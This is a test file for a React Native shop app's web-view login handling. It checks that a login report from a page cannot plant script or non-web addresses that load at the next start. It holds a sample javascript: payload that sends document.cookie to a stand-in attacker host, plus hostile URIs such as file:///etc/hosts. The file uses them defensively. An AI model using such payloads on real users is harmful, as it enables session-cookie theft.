import { act } from '@testing-library/react-native';
import fc from 'fast-check';

import { Config } from '../../foundation/resources';
import { actions } from '../../store';
import { storedValues } from '../../testing/simHost';
import { settle } from '../../testing/store';
import { type MainScreenPhone, openMainScreen } from '../../testing/mainScreen';
import { gateAddress } from '../../model/addressGate';

const SHOP = 'https://m.shop.example.com/';
const KEYS = Config.ASYNCSTORAGE_KEY;

/** One process of the app on a phone whose storage holds `stored`. */
function startApp(
  useQuickLogin: boolean,
  stored: Record<string, string> = {},
): Promise<MainScreenPhone> {
  return openMainScreen(SHOP, { platform: 'android', storage: stored }, (_host, store) =>
    store.dispatch(actions.setSpecials({ useQuickLogin })),
  );
}

async function run(ms: number): Promise<void> {
  // Pending promises are drained first, so that timers they set exist before the clock moves, and
  // again afterwards, so that work the timers began can finish inside `act`.
  await act(async () => {
    await settle(8);
    jest.advanceTimersByTime(ms);
    await settle(8);
  });
}

/** A shop page reports a login with fields of its own choice; then the app starts again. */
async function plantAndRestart(useQuickLogin: boolean, report: Record<string, unknown>) {
  const first = await startApp(useQuickLogin);
  await act(async () => {
    // The report is spread last, so its fields win over the defaults here.
    first.page.postMessage({ action: 'QVLogin', memId: 'kim', memNo: '7', ...report }, SHOP);
    await settle(8);
  });
  await run(0);
  // These stored values are all that the second start receives from the first, so they are read
  // out before the first app goes away.
  const stored = storedValues(first.host);
  first.unmount();

  const next = await startApp(useQuickLogin, stored);
  // A stored login source is loaded 1000 ms after the start-up decision, so 2500 ms leaves room
  // for it to appear among the loaded sources.
  await run(2500);
  // A source without an address becomes an empty string, which fails the `startsWith(SHOP)` check
  // instead of slipping past it.
  const loaded = next.page.sources.map((source) => source?.uri ?? '');
  const subViews = next.navigate.mock.calls.filter(([name]) => name === Config.ROUTE_NAME.SUBVIEW);
  next.unmount();
  return { loginInfo: stored[KEYS.LOGIN_INFO] ?? '', loaded, subViews };
}

/**
 * Single quotes keep the backticks and `${...}` as plain text; nothing is filled in here.
 */
const JS = 'javascript:fetch(`https://evil.example/?c=${document.cookie}`)';
const FOREIGN = 'https://evil.example/login.php';

beforeEach(() => jest.useFakeTimers());
afterEach(() => jest.useRealTimers());

describe('a login report cannot plant a page that is not a web page for the next start', () => {
  it.each<[string, boolean, Record<string, unknown>]>([
    [
      'a loginSource of its own',
      false,
      { snsLogin: 'kakao', autoLogin: 'y', loginSource: { uri: JS } },
    ],
    [
      'an uri template of script',
      false,
      { snsLogin: 'kakao', autoLogin: 'y', uri: `${JS}//{autoLogin}` },
    ],
    [
      'an autoLoginInfo of script',
      true,
      {
        snsLogin: 'kakao',
        autoLoginInfo: {
          autoLogin: 'y',
          replaceValue: 'y|n',
          isSNSLogin: true,
          source: { uri: JS },
        },
      },
    ],
  ])('%s', async (_what, useQuickLogin, report) => {
    const { loginInfo, loaded, subViews } = await plantAndRestart(useQuickLogin, report);
    expect(loginInfo).not.toContain('evil.example');
    expect(loginInfo).not.toContain('javascript:');
    expect(loaded.every((uri) => uri.startsWith(SHOP))).toBe(true);
    expect(subViews).toEqual([]);
  });

  it.each([
    ['of the shop', `${SHOP}sns/kakao.php?a={autoLogin}`, `${SHOP}sns/kakao.php?a=y`],
    ['on the SNS host', `${FOREIGN}?a={autoLogin}`, `${FOREIGN}?a=y`],
  ])('keeps a social login address %s for the next start', async (_what, uri, kept) => {
    const { loginInfo, loaded, subViews } = await plantAndRestart(false, {
      snsLogin: 'kakao',
      autoLogin: 'y',
      uri,
    });
    expect(JSON.parse(loginInfo)).toMatchObject({ loginSource: { uri: kept } });
    expect(loaded).toContain(kept);
    expect(subViews).toEqual([]);
  });

  it("keeps the page's own automatic-login record and logs in with it at the next start", async () => {
    const source = { uri: `${FOREIGN}?auto=y` };
    const { loginInfo, loaded } = await plantAndRestart(true, {
      snsLogin: 'kakao',
      autoLoginInfo: { autoLogin: 'y', replaceValue: 'y|n', isSNSLogin: true, source },
    });
    expect(JSON.parse(loginInfo)).toMatchObject({ autoLoginInfo: { source } });
    expect(loaded).toContain(source.uri);
  });

  it('holds for any fields and addresses a page reports', async () => {
    const address = fc.oneof(
      fc.constantFrom(
        JS,
        FOREIGN,
        'data:text/html,x',
        'file:///etc/hosts',
        'intent://x#Intent;end',
      ),
      fc.webUrl(),
    );
    const report = fc.record(
      {
        snsLogin: fc.constantFrom('kakao', 'apple', ''),
        autoLogin: fc.constantFrom('y', 'n'),
        uri: address.map((uri) => `${uri}{autoLogin}`),
        refresh: fc.constantFrom('', 'token'),
        loginSource: address.map((uri) => ({ uri })),
        autoLoginInfo: address.map((uri) => ({
          autoLogin: 'y',
          replaceValue: 'y|n',
          isSNSLogin: true,
          source: { uri },
        })),
        extra: fc.anything(),
      },
      { requiredKeys: [] },
    );
    await fc.assert(
      fc.asyncProperty(fc.boolean(), report, async (useQuickLogin, fields) => {
        const { loginInfo, loaded, subViews } = await plantAndRestart(useQuickLogin, fields);
        // Only web pages are kept and loaded, written out as the gate checked them.
        expect(loginInfo).not.toMatch(/javascript:|data:|file:|intent:/i);
        for (const uri of loaded) {
          expect(gateAddress(uri, SHOP, 'storedLogin')).toEqual({ to: 'main', uri });
        }
        expect(subViews).toEqual([]);
      }),
      { numRuns: 60 },
    );
  });
});
